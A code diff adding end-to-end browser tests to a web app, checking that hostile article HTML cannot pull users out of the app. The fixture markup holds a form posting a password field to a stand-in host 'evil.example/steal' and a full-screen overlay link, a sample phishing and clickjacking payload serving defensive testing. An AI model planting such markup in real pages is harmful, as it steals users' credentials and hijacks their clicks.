@@ -77,3 +77,55 @@ test.describe('articles', () => {
     ).toBeUndefined()
   })
 })
+
+test.describe('hostile article markup', () => {
+  test('links, a form and a screen-wide overlay leave the app where it is', async ({
+    page,
+    context,
+    backend,
+  }) => {
+    await context.route('https://evil.example/**', (route) => route.fulfill({ body: 'elsewhere' }))
+    const hostile =
+      '<p>正文</p>' +
+      '<svg width="300" height="40"><a href="https://evil.example/svg"><rect width="300" height="40"/></a></svg>' +
+      '<img src="/sample/discovery/article-1.svg" usemap="#m" width="300" height="60">' +
+      '<map name="m"><area shape="rect" coords="0,0,300,60" href="/pages/nothing/here"></map>' +
+      '<form action="https://evil.example/steal" method="post"><input name="pwd" value="123">' +
+      '<button>提交</button></form>' +
+      '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:2147483647;display:block">　</a>'
+    await page.goto(`/#/${ROUTE}`)
+    const detailReply = {
+      code: 200,
+      msg: 'ok',
+      data: { id: 1, title: '资讯', label: [], add_time: '', content: hostile },
+    }
+    await backend.force('/wap/article/articleDetails', detailReply)
+    await pageView(page, ROUTE).locator('.row').first().click()
+    const article = pageView(page, 'pages/article/news_detail')
+    await expect(article.locator('.rich-text p').first()).toHaveText('正文')
+    await expect(article.locator('.rich-text form, .rich-text input, .rich-text button')).toHaveCount(0)
+
+    const { width, height } = page.viewportSize()!
+    for (let y = 120; y < height; y += 120)
+      for (let x = 30; x < width; x += 110) {
+        await page.mouse.click(x, y)
+        await expect(page).toHaveURL(/#\/pages\/article\/news_detail\?id=1$/)
+      }
+    for (const popup of context.pages().slice(1)) expect(popup.url()).toMatch(/^https:\/\/evil\.example\//)
+    // Nothing covers the title bar: its back arrow goes back in the app.
+    const back = (await article.getByRole('button', { name: '返回' }).boundingBox())!
+    await page.mouse.click(back.x + back.width / 2, back.y + back.height / 2)
+    await expect(page).toHaveURL(new RegExp(`#/${ROUTE}$`))
+    await expect(pageView(page, ROUTE).locator('.row').first()).toBeVisible()
+  })
+
+  test('a link to a page of the app opens it in the app', async ({ page }) => {
+    let popups = 0
+    page.on('popup', () => popups++)
+    await page.goto('/#/pages/article/news_detail?id=101')
+    await pageView(page, 'pages/article/news_detail').getByRole('link', { name: '返回首页' }).click()
+    await expect(page).toHaveURL(/#\/pages\/index\/index$/)
+    await expect(pageView(page, 'pages/index/index')).toBeVisible()
+    expect(popups).toBe(0)
+  })
+})
